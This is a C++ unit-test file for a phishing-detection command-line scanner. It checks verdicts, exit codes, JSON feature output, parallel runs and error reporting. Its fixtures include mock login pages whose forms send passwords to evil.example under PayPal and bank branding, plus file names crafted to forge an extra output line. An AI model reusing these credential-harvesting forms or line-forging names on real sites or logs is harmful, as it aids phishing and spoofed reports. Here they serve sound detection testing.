// pelmix scan: pages through the module's web sessions, exit statuses, failures among good
// pages, JSON and features, lists, stdin, and --jobs agreeing with one job.
#include <gtest/gtest.h>
#include <unistd.h>

#include <algorithm>
#include <filesystem>
#include <sstream>
#include <string>
#include <vector>

#include "tests/support/example_kb.h"
#include "tests/tools/pelmix/cli_runner.h"

namespace {

using pelmix::testing::CliRun;
using pelmix::testing::CliTest;
using pelmix::testing::RunCli;

constexpr char kLoginPage[] =
    "<html><head><title>Sign in</title></head><body><form action=\"http://evil.example/p\">"
    "<input type=password name=pw></form><a href=\"https://www.paypal.com/\">PayPal</a>"
    "</body></html>";

class ScanCommand : public CliTest {
 protected:
  std::string Kb() const { return std::string(" --kb ") + PELMIX_EXAMPLE_KB + " "; }
};

TEST_F(ScanCommand, BadCommandLines) {
  const std::string page = Write("p.html", kLoginPage);
  for (const std::string& args : std::vector<std::string>{
           "scan", "scan --level 4 " + page, "scan --level 0 " + page, "scan --jobs 0 " + page,
           "scan --jobs 257 " + page, "scan --chunk 0 " + page, "scan --features " + page,
           "scan --bogus " + page, "scan - -", "scan --kb", "scan --url"}) {
    const CliRun run = RunCli(args);
    EXPECT_EQ(run.status, 64) << args;
    EXPECT_EQ(run.out, "") << args;
    EXPECT_NE(run.err, "") << args;
  }
}

TEST_F(ScanCommand, ModuleOrKnowledgeBaseThatCannotLoad) {
  const std::string page = Write("p.html", kLoginPage);
  EXPECT_EQ(RunCli("scan --kb " + Path("missing.kb") + " " + page).status, 2);
  const std::string broken = Write("broken.kb", "not a container");
  const CliRun run = RunCli("scan --kb " + broken + " " + page);
  EXPECT_EQ(run.status, 2);
  EXPECT_NE(run.err.find("the knowledge base is not usable: " + broken + ": not a knowledge base"),
            std::string::npos)
      << run.err;
  EXPECT_EQ(RunCli("--module " + Path("none.so") + " scan" + Kb() + page).status, 2);
}

TEST_F(ScanCommand, CleanPhishingAndFailingPages) {
  const std::string page = Write("p.html", kLoginPage);
  // The example model is untrained; a categorised page is phishing whatever it says.
  CliRun run = RunCli("scan" + Kb() + "--url http://phish.example/login/ " + page);
  EXPECT_EQ(run.status, 3);
  EXPECT_EQ(run.out.rfind(page + ": PHISHING weight=1.000000 target=", 0), 0u) << run.out;
  EXPECT_EQ(run.out.substr(run.out.size() - 3), "|c\n");

  run = RunCli("scan" + Kb() + "--url https://www.paypal.com/ " + page);
  EXPECT_EQ(run.status, 0);
  EXPECT_EQ(run.out, page + ": clean\n");

  // A page that cannot be read is reported on its line; the others are still judged.
  const std::string missing = Path("missing.html");
  run = RunCli("scan" + Kb() + "--url http://phish.example/a " + page + " " + missing + " " + page);
  EXPECT_EQ(run.status, 1);
  const std::string head = page + ": PHISHING";
  ASSERT_EQ(run.out.rfind(head, 0), 0u) << run.out;
  EXPECT_NE(run.out.find("\n" + missing + ": error " + missing + ": No such file"),
            std::string::npos)
      << run.out;
  EXPECT_NE(run.out.find("\n" + head, head.size()), std::string::npos) << run.out;
}

TEST_F(ScanCommand, JsonWithFeatures) {
  const std::string page = Write("p.html", kLoginPage);
  CliRun run = RunCli("scan --json --features --level 1" + Kb() +
                      "--url http://login.evil.example/ " + page);
  EXPECT_EQ(run.status, 0) << run.err;
  EXPECT_EQ(run.out.rfind("{\"file\":\"" + page +
                              "\",\"url\":\"http://login.evil.example/\",\"phishing\":false,",
                          0),
            0u)
      << run.out;
  EXPECT_NE(run.out.find("\"confidence\":2,\"dbstamp\":20240611,\"features\":["), std::string::npos)
      << run.out;
  // 214 numbers: 213 commas inside the array.
  const std::size_t open = run.out.find("\"features\":[");
  const std::size_t close = run.out.find(']', open);
  ASSERT_NE(close, std::string::npos);
  const std::string array = run.out.substr(open, close - open);
  EXPECT_EQ(std::count(array.begin(), array.end(), ','), 213) << array;

  // A trusted page has no vector; without --features there is no member at all.
  run = RunCli("scan --json --features" + Kb() + "--url https://www.paypal.com/ " + page);
  EXPECT_NE(run.out.find("\"features\":null}"), std::string::npos) << run.out;
  run = RunCli("scan --json" + Kb() + page);
  EXPECT_EQ(run.out.find("features"), std::string::npos) << run.out;
  run = RunCli("scan --json" + Kb() + Path("missing.html"));
  EXPECT_EQ(run.status, 1);
  EXPECT_NE(run.out.find("\"error\":"), std::string::npos) << run.out;
}

// Pages judged one after another by one service share nothing: a page's verdict and features
// are the same first, between others and last, and each page's line is what a run of that
// page alone gives.
TEST_F(ScanCommand, PagesJudgedInARowShareNothing) {
  const std::string login = Write("a-login.html", kLoginPage);
  const std::string other = Write("b-other.html",
                                  "<html><title>PayPal</title><body><p>Verify your account "
                                  "<a href=\"http://evil.example/x\">now</a></p></body></html>");
  const std::string tiny = Write("c-tiny.html", "<p>hi</p>");
  const std::string flags =
      "scan --json --features --jobs 1" + Kb() + "--url http://login.evil.example/ ";
  const CliRun row = RunCli(flags + login + " " + other + " " + login + " " + tiny + " " + login);
  ASSERT_TRUE(row.status == 0 || row.status == 3) << row.err;
  std::vector<std::string> lines;
  std::istringstream in(row.out);
  for (std::string line; std::getline(in, line);) lines.push_back(line);
  ASSERT_EQ(lines.size(), 5u) << row.out;
  EXPECT_EQ(lines[0], lines[2]);
  EXPECT_EQ(lines[0], lines[4]);
  EXPECT_NE(lines[0].substr(lines[0].find("\"phishing\"")),
            lines[1].substr(lines[1].find("\"phishing\"")));
  EXPECT_EQ(RunCli(flags + login).out, lines[0] + "\n");
  EXPECT_EQ(RunCli(flags + other).out, lines[1] + "\n");
  EXPECT_EQ(RunCli(flags + tiny).out, lines[3] + "\n");
}

// JSON readers get the text back: a non-ASCII target and file name are UTF-8, not one escape
// per byte, and a file name that is not UTF-8 stays valid JSON.
TEST_F(ScanCommand, JsonCarriesUtf8Text) {
  const std::string page = Write(
      "cr\xC3\xA9"
      "dit.html",
      "<html><head><title>Cr\xC3\xA9"
      "dit Agricole - Connexion</title></head><body>"
      "<form action=\"http://evil.example/p.php\"><input type=password name=p></form></body>"
      "</html>");
  CliRun run = RunCli(std::string("scan --json --kb ") + PELMIX_DEFAULT_KB +
                      " --url http://credit-agricole.evil.example/ '" + page + "'");
  EXPECT_NE(run.out.find("cr\xC3\xA9"
                         "dit.html\""),
            std::string::npos)
      << run.out;
  EXPECT_NE(run.out.find("\"target\":\"Cr\xC3\xA9"
                         "dit_Agricole|"),
            std::string::npos)
      << run.out;
  EXPECT_EQ(run.out.find("\\u00"), std::string::npos) << run.out;

  const std::string latin1 = Write("caf\xE9.html", "<p>x</p>");
  run = RunCli("scan --json" + Kb() + "'" + latin1 + "'");
  EXPECT_NE(run.out.find("caf\xEF\xBF\xBD.html\""), std::string::npos) << run.out;
}

// A file name cannot fake a line of its own: control bytes and backslashes are escaped in text
// output, so every input prints exactly one line, for scan and for mail alike.
TEST_F(ScanCommand, FileNamesCannotFakeALine) {
  const std::string dir = Path("names");
  Write("names/a.html: clean\nb.html", kLoginPage);
  Write("names/tab\there\\.html", "<p>hi</p>");
  CliRun run = RunCli("scan" + Kb() + "--url http://phish.example/x '" + dir + "'");
  EXPECT_EQ(run.status, 3) << run.out;
  EXPECT_EQ(std::count(run.out.begin(), run.out.end(), '\n'), 2) << run.out;
  EXPECT_NE(run.out.find("/a.html: clean\\nb.html: PHISHING weight="), std::string::npos)
      << run.out;
  EXPECT_NE(run.out.find("/tab\\there\\\\.html: "), std::string::npos) << run.out;

  const std::string mail = Write("names/m\x01\n.eml", "Subject: x\n\nhello\n");
  run = RunCli("mail" + Kb() + "'" + mail + "'");
  EXPECT_EQ(run.out, Path("names/m\\x01\\n.eml") + ": clean\n");
}

TEST_F(ScanCommand, ListsStdinAndChunks) {
  const std::string a = Write("a.html", kLoginPage);
  const std::string b = Write("b.html", "<p>hi</p>");
  const std::string list =
      Write("list.tsv", a + "\thttp://phish.example/x\n\n" + b + "\thttps://www.paypal.com/\r\n");
  CliRun run = RunCli("scan" + Kb() + "--list " + list);
  EXPECT_EQ(run.status, 3);
  ASSERT_NE(run.out.find("\n" + b + ": clean\n"), std::string::npos) << run.out;
  EXPECT_EQ(run.out.rfind(a + ": PHISHING", 0), 0u) << run.out;

  // The same bytes from stdin, in any chunk size, give the same verdict.
  const std::string json = " --json --features --url http://login.evil.example/ ";
  const std::string whole = RunCli("scan" + Kb() + json + a).out;
  const std::string piped = RunCli("scan" + Kb() + json + "--chunk 1 - < " + a).out;
  EXPECT_EQ(piped.substr(piped.find("\"url\"")), whole.substr(whole.find("\"url\"")));
  EXPECT_EQ(RunCli("scan" + Kb() + "--list " + Path("none.tsv")).status, 1);
}

TEST_F(ScanCommand, JobsGiveTheSameVerdictsAsOneJob) {
  for (int i = 0; i < 24; ++i) {
    std::string page = i % 3 == 0 ? std::string(kLoginPage) : "<p>page " + std::to_string(i);
    if (i % 5 == 0) page = "{\"json\": " + std::to_string(i) + "}";
    Write("site/" + std::string(i < 10 ? "0" : "") + std::to_string(i) + ".html", page);
  }
  Write("site/deeper/x.html", kLoginPage);
  const std::string args = "scan --json --features" + Kb() + "--url http://phish.example/ ";
  const CliRun one = RunCli(args + Path("site"));
  const CliRun four = RunCli(args + "--jobs 4 " + Path("site"));
  EXPECT_EQ(one.status, 3);
  EXPECT_EQ(four.status, 3);
  EXPECT_EQ(std::count(one.out.begin(), one.out.end(), '\n'), 25);
  EXPECT_EQ(four.out, one.out);
  // Directories in name order, recursively.
  EXPECT_LT(one.out.find("/00.html"), one.out.find("/23.html"));
  EXPECT_LT(one.out.find("/23.html"), one.out.find("/deeper/x.html"));
}

// A directory below an input that cannot be read is named, in its place, and fails the run:
// the pages in it were never judged. (As root, the CLI runs as nobody so that the mode
// counts.)
TEST_F(ScanCommand, AnUnreadableSubdirectoryIsNamedAndFailsTheRun) {
  Write("site/a.html", "<p>a clean page</p>");
  Write("site/locked/phish.html", kLoginPage);
  Write("site/z.html", "<p>another clean page</p>");
  Write("mails/a.eml", "Subject: hi\n\nhello\n");
  Write("mails/locked/b.eml", "Subject: hi\n\nhello\n");
  std::filesystem::permissions(dir_, std::filesystem::perms::all);
  for (const char* folder : {"site", "mails"}) {
    std::filesystem::permissions(Path(folder), std::filesystem::perms::all);
    std::filesystem::permissions(Path(std::string(folder) + "/locked"),
                                 std::filesystem::perms::none);
  }
  // The CLI, its module and the knowledge base, where any user may read them.
  namespace fs = std::filesystem;
  fs::create_directories(Path("prefix/bin"));
  fs::create_directories(Path("prefix/lib"));
  fs::copy_file(PELMIX_CLI_PATH, Path("prefix/bin/pelmix"));
  fs::copy_file(PELMIX_MODULE_PATH, Path("prefix/lib/libpelmix.so"));
  fs::copy_file(PELMIX_EXAMPLE_KB, Path("example.kb"));
  for (const char* name : {"prefix", "prefix/bin", "prefix/lib"})
    fs::permissions(Path(name), fs::perms::all);
  const std::string as =
      ::geteuid() == 0 ? "setpriv --reuid=65534 --regid=65534 --clear-groups " : "";
  for (const char* command : {"scan", "mail"}) {
    const std::string folder = std::string(command) == "scan" ? "site" : "mails";
    const CliRun run =
        pelmix::testing::RunCommand(as + Path("prefix/bin/pelmix") + " " + command + " --kb " +
                                    Path("example.kb") + " " + Path(folder));
    EXPECT_EQ(run.status, 1) << command << ": " << run.out << run.err;
    const std::size_t locked = run.out.find(Path(folder + "/locked") + ": error ");
    EXPECT_NE(locked, std::string::npos) << run.out;
    EXPECT_NE(run.out.find("Permission denied", locked), std::string::npos) << run.out;
    EXPECT_LT(run.out.find("/a."), locked) << run.out;
  }
  for (const char* folder : {"site", "mails"}) {
    std::filesystem::permissions(Path(std::string(folder) + "/locked"),
                                 std::filesystem::perms::owner_all);
  }
}

}  // namespace
